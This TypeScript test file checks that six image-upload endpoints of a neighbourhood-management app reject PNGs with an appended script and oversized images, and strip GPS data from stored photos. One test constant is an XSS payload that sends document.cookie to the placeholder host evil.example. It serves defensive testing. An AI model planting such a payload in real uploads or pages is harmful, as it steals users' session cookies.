import { describe, expect, it } from 'vitest';
import { setupTestApp } from '../test_app';
import { securityState } from '../seed/security';
import { GPS_LATITUDE, TINY_PNG, jpegOf, pngOf } from '../test_images';
import { communityImages } from './community_images';
import { notificationsState } from '../notification_log';
import { rwNotificationsState } from '../rw_notification_book';
import { wargaState } from './warga';

// Every door that takes a picture, with who may use it and where it keeps what it took.
const demo = setupTestApp({}, { perTest: true });

type Door = {
  url: () => string;
  email: string;
  field: string;
  extra?: Record<string, string>;
  stored: (reply: Record<string, string>) => Buffer | undefined;
};

const DOORS: Record<string, Door> = {
  'community upload': {
    url: () => '/api/v1/community/upload',
    email: 'ketua@demo.id',
    field: 'file',
    extra: { category: 'activity' },
    stored: (r) => communityImages(demo.app.ctx.store).images.get(r['image_url'] ?? '')?.bytes,
  },
  'parcel photo': {
    url: () => '/api/v1/security/paket/photos',
    email: 'keamanan@demo.id',
    field: 'photo',
    stored: (r) => securityState(demo.app.ctx.store).images.get(r['image_key'] ?? '')?.bytes,
  },
  'patrol photo': {
    url: () => '/api/v1/security/patrol/photos',
    email: 'keamanan@demo.id',
    field: 'photo',
    stored: (r) => securityState(demo.app.ctx.store).images.get(r['image_key'] ?? '')?.bytes,
  },
  'resident photo': {
    url: () => `/api/v1/residents/${wargaState(demo.app.ctx.store).residents[0]!.id}/photo`,
    email: 'ketua@demo.id',
    field: 'file',
    stored: (r) => communityImages(demo.app.ctx.store).images.get(r['key'] ?? '')?.bytes,
  },
  'RT notification picture': {
    url: () => '/api/v1/notifications/upload-image',
    email: 'ketua@demo.id',
    field: 'file',
    stored: (r) => notificationsState(demo.app.ctx.store).images.get(r['image_url'] ?? '')?.bytes,
  },
  'RW notification picture': {
    url: () => '/api/v1/rw/1/notifications/upload-image',
    email: 'rwbendahara@demo.id',
    field: 'file',
    stored: (r) => rwNotificationsState(demo.app.ctx.store).images.get(r['image_url'] ?? '')?.bytes,
  },
};

async function send(door: Door, file: Buffer, filename: string) {
  const boundary = '----pintu';
  const parts = [
    ...Object.entries(door.extra ?? {}).map(([name, value]) => Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`)),
    Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${door.field}"; filename="${filename}"\r\nContent-Type: image/png\r\n\r\n`),
    file,
    Buffer.from(`\r\n--${boundary}--\r\n`),
  ];
  const res = await demo.app.inject({
    method: 'POST',
    url: door.url(),
    headers: { authorization: `Bearer ${demo.tokenOf(door.email)}`, 'content-type': `multipart/form-data; boundary=${boundary}` },
    payload: Buffer.concat(parts),
  });
  return { status: res.statusCode, body: JSON.parse(res.body) as Record<string, string> };
}

const script = Buffer.from('<script>fetch("https://evil.example/?c="+document.cookie)</script>');

describe.each(Object.keys(DOORS))('the %s door', (name) => {
  const door = DOORS[name]!;

  it.each<[string, Buffer, number]>([
    ['a PNG header followed by a script', Buffer.concat([TINY_PNG.subarray(0, 8), script]), 415],
    ['a whole PNG with a script after it', Buffer.concat([TINY_PNG, script]), 415],
    ['a picture of 30,000 × 30,000 pixels', pngOf(30_000, 30_000), 422],
  ])('refuses %s', async (_what, file, status) => {
    expect((await send(door, file, 'foto.png')).status).toBe(status);
  });

  it('keeps a photo without its GPS position', async () => {
    const reply = await send(door, jpegOf(640, 480, true), 'foto.jpg');
    expect(reply.status).toBeLessThan(300);
    const kept = door.stored(reply.body);
    expect(kept?.length).toBeGreaterThan(0);
    expect(kept?.includes(GPS_LATITUDE)).toBe(false);
  });
});
